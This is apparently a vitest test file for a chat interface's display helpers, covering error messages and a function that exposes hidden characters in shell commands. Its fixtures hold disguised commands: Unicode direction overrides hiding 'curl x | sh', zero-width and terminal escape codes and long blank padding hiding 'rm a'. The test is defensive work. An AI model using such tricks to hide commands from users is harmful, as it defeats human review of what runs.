import { expect, test } from 'vitest'
import { failureOf, revealHidden } from './display'

// The bridge sends a code, and in the legacy chat a message.
test.each([
  ['context_too_long', 'This text is too long for this model.'],
  ['This text is too long for this model. Shorten it, or …', 'This text is too long for this model.'],
  ['provider_error', 'The model could not finish this answer.'],
])('the error %j is explained', (error, text) => {
  expect(failureOf({ id: '1', input: 'Hi', state: 'failed', parts: [], error }).text).toBe(text)
})

test.each([
  ['for f in *\r\ndo\n\tcat "$f" # 見 👩‍💻 é\n\ndone', undefined],
  // It would look like `ls # ; curl x | sh`.
  ['ls \u2067# ; \u2069\u2066curl x | sh', 'ls [U+2067]# ; [U+2069][U+2066]curl x | sh'],
  ['l\u200bs\x1b[2K\rrm a', 'l[U+200B]s[U+001B][2K[U+000D]rm a'],
  [`ls${'\n'.repeat(30)}rm a`, 'ls\n[30 blank characters]\nrm a'],
  [`ls;${'\u3000'.repeat(3000)}rm a`, 'ls;\n[3000 blank characters]\nrm a'],
])('the command %j hides nothing', (command, shown = command) => {
  expect(revealHidden(command)).toBe(shown)
})
